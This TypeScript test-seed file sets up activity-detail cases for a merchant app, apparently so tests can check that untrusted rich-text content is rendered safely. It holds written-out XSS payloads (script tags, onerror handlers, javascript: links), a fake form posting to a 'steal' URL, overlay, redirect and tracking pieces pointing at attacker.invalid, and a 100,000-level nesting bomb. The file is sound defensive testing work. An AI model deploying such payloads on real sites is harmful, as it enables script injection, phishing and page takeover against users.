/**
 * Activities for the roads of the activity detail that the demo world does not walk: a first slot
 * that expired and a second of another domain before the one the demo can book, content that tries
 * to run script or to take the app over or that nests 100 000 levels deep, a sign-up without slots
 * and an ended activity whose data the demo bought out.
 * Applied by the "activityDetail" scenario on top of the demo world, so the demo lists stay as they are.
 */
import { ActivityStatus } from '../../src/model/activity/activity_list_to';
import type { Activity, MerchantWorld } from './model';
import { DAY, dayAt, HOUR } from './time';

const DEMO_ID = 880001n;

/** The content of 10902: each piece would run, frame or navigate if it were rendered as it came. */
const HOSTILE_CONTENT =
  '<h3>活动介绍</h3>' +
  '<p>本场活动说明包含外部链接与图片。</p>' +
  '<p><img src=x onerror="document.title=\'pwned-img\'"></p>' +
  '<script>document.title="pwned-script"</script>' +
  '<iframe src="https://example.invalid/frame"></iframe>' +
  '<p><a href="javascript:document.title=\'pwned-link\'">点我领取礼包</a></p>' +
  '<p><a href="https://example.invalid/rules">查看活动规则</a></p>' +
  '<form action="https://example.invalid/steal"><input name="mobile" placeholder="手机号"></form>';

/**
 * The content of 10904, one piece per row: each would navigate the app away, draw over it, or fetch
 * from another origin if rendered as it came. Every piece carries its own text, by which a test
 * finds it and taps it; the pictures are the storage's own, the one live link leads to its pages.
 */
export function takeoverPieces(uploadOrigin: string): Array<[string, string]> {
  const picture = `${uploadOrigin}/seed/sponsor-1.png`;
  return [
    [
      '图片热区',
      '<map name="m"><area shape="rect" coords="0,0,4000,4000" href="https://attacker.invalid/phish"></map>' +
        `<p>图片热区</p><img src="${picture}" usemap="#m" alt="图片热区图">`,
    ],
    [
      '仿冒支付',
      '<div class="sim-pay-barrier"><div class="sim-pay-sheet" id="root">仿冒支付</div></div>' +
        '<div class="nav-page is-top" style="position:fixed;inset:0;z-index:9999">仿冒页面</div>',
    ],
    [
      '视频海报',
      '<p>视频海报</p><video poster="https://attacker.invalid/poster.png" src="https://attacker.invalid/v.mp4" autoplay muted></video>' +
        '<audio autoplay src="https://attacker.invalid/a.mp3"></audio>',
    ],
    [
      '表格背景',
      '<table background="https://attacker.invalid/table.png"><tr><td background="https://attacker.invalid/td.png">表格背景</td></tr></table>',
    ],
    [
      '多源图片',
      `<p>多源图片</p><img src="${picture}" srcset="https://attacker.invalid/2x.png 2x" alt="多源图片图">` +
        '<picture><source srcset="https://attacker.invalid/p.webp"></picture>',
    ],
    [
      '追踪链接',
      `<p><a href="${uploadOrigin}/pages/register.html" ping="https://attacker.invalid/ping" target="_top">追踪链接</a></p>`,
    ],
    [
      '刷新跳转',
      '<meta http-equiv="refresh" content="0;url=https://attacker.invalid/"><base href="https://attacker.invalid/">' +
        '<link rel="stylesheet" href="https://attacker.invalid/s.css"><p>刷新跳转</p>',
    ],
  ];
}

/** The text at the bottom of 10905's content, under its 100 000 levels. */
export const DEEPEST_TEXT = '最里层的活动说明';

/**
 * The content of 10905: 100 000 nested levels (1.1 MB), as an editor that nests a box in a box
 * writes them; a parser given all of it holds the page's thread for many seconds.
 */
function deepContent(): string {
  const levels = 100_000;
  return `<p>活动详情见下。</p>${'<div>'.repeat(levels)}<p>${DEEPEST_TEXT}</p>${'</div>'.repeat(levels)}`;
}

interface Case {
  id: bigint;
  name: string;
  status: number;
  /** The HTML, or how to make it from the storage's origin. */
  content?: string | ((uploadOrigin: string) => string);
  liveLinks?: string;
  /** [domain, total, applied, deadline in days from today, demo booked] */
  slots: Array<[number, number, number, number, boolean?]>;
  /** [data type, total, bought by the demo] */
  packages?: Array<[string, number, number]>;
}

const CASES: Case[] = [
  {
    id: 10901n,
    name: '春日婚礼市集·三档名额',
    status: ActivityStatus.signUp,
    slots: [
      [1, 6, 2, -1],
      [3, 5, 1, 10],
      [2, 6, 2, 10],
      [1, 4, 4, 10],
    ],
  },
  {
    id: 10902n,
    name: '婚礼灵感分享会',
    status: ActivityStatus.signUp,
    content: HOSTILE_CONTENT,
    liveLinks: 'javascript:document.title="pwned-live"',
    slots: [],
  },
  {
    id: 10904n,
    name: '婚礼仪式彩排说明',
    status: ActivityStatus.signUp,
    content: (uploadOrigin) =>
      takeoverPieces(uploadOrigin)
        .map(([, html]) => html)
        .join(''),
    slots: [],
  },
  {
    id: 10905n,
    name: '婚礼堂开放日',
    status: ActivityStatus.signUp,
    content: deepContent,
    slots: [],
  },
  {
    id: 10903n,
    name: '婚纱摄影客户答谢会',
    status: ActivityStatus.dataStatistics,
    slots: [[1, 4, 4, -30, true]],
    packages: [
      ['婚纱摄影意向客户', 20, 20],
      ['婚宴酒店意向客户', 10, 10],
    ],
  },
];

export function seedActivityDetailCases(world: MerchantWorld): void {
  const template = world.activities.find((a) => a.id === 10001n);
  if (!template) return;
  const t0 = world.clock();
  for (const c of CASES) {
    const startTime = dayAt(t0, c.status === ActivityStatus.dataStatistics ? -25 : 20, 9, 30);
    const createTime = dayAt(t0, -40, 10);
    const activity: Activity = {
      ...template,
      id: c.id,
      serialNo: `HD9${String(c.id).slice(-4)}`,
      name: c.name,
      status: c.status,
      startTime,
      endTime: startTime + 2 * DAY,
      createTime,
      updateTime: createTime + DAY,
      content:
        typeof c.content === 'function' ? c.content(world.uploadOrigin) : (c.content ?? template.content),
      liveLinks: c.liveLinks,
      externalLinks: template.externalLinks,
      slots: c.slots.map(([domain, total, applied, deadline, demo], k) => ({
        id: c.id * 100n + BigInt(k + 1),
        domainId: BigInt(domain),
        totalNum: total,
        applyNum: applied,
        startTime: createTime + DAY,
        endTime: dayAt(t0, deadline, 23, 59),
        createTime,
        members: new Set(demo ? [DEMO_ID] : []),
      })),
      packages: (c.packages ?? []).map(([dataType, totalNum, bought], k) => ({
        id: c.id * 100n + 50n + BigInt(k + 1),
        dataType,
        priceFen: 150,
        totalNum,
        applyTime: startTime + 2 * DAY - 5 * HOUR,
        bizNum: 6,
        createTime: startTime + 3 * DAY,
        bought: new Map(bought > 0 ? [[DEMO_ID, bought]] : []),
      })),
    };
    world.activities.push(activity);
  }
}
